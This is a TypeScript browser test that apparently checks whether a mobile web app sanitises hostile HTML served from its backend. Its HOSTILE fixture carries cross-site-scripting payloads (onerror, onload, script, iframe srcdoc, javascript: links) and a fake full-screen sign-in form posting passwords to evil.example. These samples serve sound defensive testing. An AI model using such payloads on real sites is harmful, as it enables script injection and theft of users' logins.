/**
 * Backend HTML written by an attacker — a fake sign-in form over the whole screen, scripts in every
 * disguise, outside pictures — shown where the app renders backend HTML. Nothing runs, nothing is
 * fetched from elsewhere, nothing covers the page around it, and the page breaks no rule of the
 * app's Content-Security-Policy, the camera included.
 */
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, describe, expect, it } from 'vitest';
import { exec, row } from '../server/test/helpers.ts';
import { photoPixels, toY4m } from './fixtures/faces';
import { expectRoute, login, type Stack, useRoads } from './harness';
import { buildInfo } from '../app/build-info.ts';

const cameraDir = mkdtempSync(join(tmpdir(), 'velmora-hostile-'));
const camera = join(cameraDir, 'face.y4m');
writeFileSync(camera, toY4m(await photoPixels('a')));
afterAll(() => rmSync(cameraDir, { recursive: true, force: true }));
const roads = useRoads({ args: ['--use-fake-ui-for-media-stream', '--use-fake-device-for-media-stream', `--use-file-for-fake-video-capture=${camera}`] });

const HOSTILE = [
  '<p>第一条 正文</p>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay">',
  '<form action="https://evil.example/steal" method="post"><h3>请重新登录</h3>',
  '<input name="phone" placeholder="手机号"><input type="password" name="password"><button type="submit">登录</button></form></div>',
  '<img src="x" onerror="window.__pwned = \'img\'">',
  '<img src="https://evil.example/track.png"><img src="//evil.example/p.png">',
  '<script>window.__pwned = "script"</script>',
  '<svg onload="window.__pwned = \'svg\'"><rect width="9999" height="9999"/></svg>',
  '<iframe srcdoc="<script>parent.__pwned = \'frame\'</script>"></iframe>',
  '<a href="javascript:window.__pwned = \'link\'" data-test="bad-link">点此领取</a>',
  '<style>body { display: none !important }</style><link rel="stylesheet" href="https://evil.example/x.css">',
  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<table><tr><td>' + '很长'.repeat(400) + '</td><td>' + 'W'.repeat(600) + '</td></tr></table>',
  '<p>第二条 正文</p>',
].join('');

/**
 * The one seam where the test writes to the backend: `html` into every agreement and every news
 * article, and no newer app version, so the update prompt does not cover home.
 */
async function plantHtml(stack: Stack, html?: string): Promise<void> {
  const { app } = stack.server;
  await exec(app, 'UPDATE app_update SET version = ?', buildInfo.versionName);
  if (html === undefined) return;
  await exec(app, 'UPDATE tb_agreement SET content = ?', html);
  await exec(app, 'UPDATE tb_port_news SET content = ?', html);
}

// Vant's icon font names a CDN copy after the embedded one; the embedded one loads, the policy
// blocks the other, and no request leaves the server.
const ICON_FONT_FALLBACK = /^(font-src )?https?:\/\/at\.alicdn\.com\//;

/** Records rule breaks of the Content-Security-Policy and requests leaving the server. */
async function watch(stack: Stack) {
  const outside: string[] = [];
  stack.page.on('request', (r) => {
    const address = r.url();
    if (!address.startsWith(stack.url) && !/^(data|blob):/.test(address) && !ICON_FONT_FALLBACK.test(address)) outside.push(address);
  });
  await stack.context.addInitScript(() => {
    const w = window as unknown as { __csp: string[] };
    w.__csp = [];
    document.addEventListener('securitypolicyviolation', (e) => w.__csp.push(`${e.violatedDirective} ${e.blockedURI}`));
  });
  return {
    outside,
    csp: async () => (await stack.page.evaluate(() => (window as unknown as { __csp: string[] }).__csp)).filter((v) => !ICON_FONT_FALLBACK.test(v)),
  };
}

/** Checks what the rendered HTML became, and that it draws nowhere outside its own box. */
async function expectContained(page: Page, route: string, box: string): Promise<void> {
  const content = page.locator(`section.page[data-route="${route}"] ${box}`);
  await expect.poll(() => content.innerText()).toContain('第二条 正文');
  // Time for any handler or picture that slipped through to fire.
  await page.waitForLoadState('networkidle');
  expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
  expect(await content.locator('form, input, button, iframe, script, style, link, base, meta, svg, [style], [class], [id]').count()).toBe(0);
  const escaped = await content.evaluate((el) => {
    const r = el.getBoundingClientRect();
    const hits: string[] = [];
    for (let x = 5; x < innerWidth; x += 40) {
      for (let y = 5; y < innerHeight; y += 40) {
        const inside = x >= r.left && x <= r.right && y >= r.top && y <= r.bottom;
        const hit = document.elementFromPoint(x, y);
        if (!inside && hit && el.contains(hit) && hit !== el) hits.push(`${x},${y} ${hit.tagName}`);
      }
    }
    return hits;
  });
  expect(escaped).toEqual([]);
  // The page's own width is untouched: the wide table scrolls inside its box.
  expect(await page.evaluate(() => document.documentElement.scrollWidth <= innerWidth)).toBe(true);
}

describe('hostile backend HTML', () => {
  it('the user agreement shown before sign-in runs and covers nothing, and its button still answers a tap', async () => {
    const stack = await roads.start();
    const { page, url } = stack;
    const seen = await watch(stack);
    await plantHtml(stack, HOSTILE);
    await page.goto(url);
    await expectRoute(page, 'pages/login/login');
    await page.locator('[data-test="user-agreement"]').tap();
    await expectRoute(page, 'pages/login/userAgreement');
    await expectContained(page, 'pages/login/userAgreement', '.rich-text');
    await page.locator('section.page[data-route="pages/login/userAgreement"] [data-test="agree-back"]').tap();
    await expectRoute(page, 'pages/login/login');
    // (The policy itself reports what the sanitiser's inert parse of the markup met; that is its job.)
    expect(seen.outside).toEqual([]);
  });

  it('a news article runs and covers nothing, and its links leave the app only through the browser', async () => {
    const stack = await roads.start();
    const { page, url } = stack;
    const seen = await watch(stack);
    await plantHtml(stack, HOSTILE);
    await login(page, url, '13800000007');
    await expectRoute(page, 'pages/index/index');
    const search = page.locator('section.page[data-route="pages/index/index"] [data-test="search"] input');
    await search.fill('互市');
    await search.press('Enter');
    await expectRoute(page, 'pages/news/list');
    await page.locator('section.page[data-route="pages/news/list"] [data-test="news-row"]').first().tap();
    await expectRoute(page, 'pages/news/detail');
    await expectContained(page, 'pages/news/detail', '[data-test="content"]');
    // The script link lost its address: tapping it goes nowhere and runs nothing.
    await page.locator('section.page[data-route="pages/news/detail"] [data-test="content"] a').first().tap();
    await expectRoute(page, 'pages/news/detail');
    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
    expect(seen.outside).toEqual([]);
  });

  it('the app breaks no rule of the policy: the agreement, sign-in, home, the camera and the face upload', async () => {
    const stack = await roads.start();
    const { page, url } = stack;
    const seen = await watch(stack);
    await plantHtml(stack);
    await page.goto(url);
    await expectRoute(page, 'pages/login/login');
    await page.locator('[data-test="user-agreement"]').tap();
    await expectRoute(page, 'pages/login/userAgreement');
    await expect.poll(() => page.locator('section.page[data-route="pages/login/userAgreement"] .rich-text').innerText()).not.toBe('');
    await page.locator('section.page[data-route="pages/login/userAgreement"] [data-test="agree-back"]').tap();
    await expectRoute(page, 'pages/login/login');
    await login(page, url, '13800000008');
    await expectRoute(page, 'pages/index/index');
    const popup = page.locator('[data-test="face-popup"]');
    await popup.locator('[data-test="enrol-face"]').tap();
    await expectRoute(page, 'pages/face/faceRegister');
    await page.locator('.van-toast:visible', { hasText: '录入成功' }).waitFor({ timeout: 15_000 });
    expect(await row(stack.server.app, "SELECT face FROM app_user WHERE phone = '13800000008'")).toEqual({ face: '1' });
    expect({ outside: seen.outside, csp: await seen.csp() }).toEqual({ outside: [], csp: [] });
  });
});
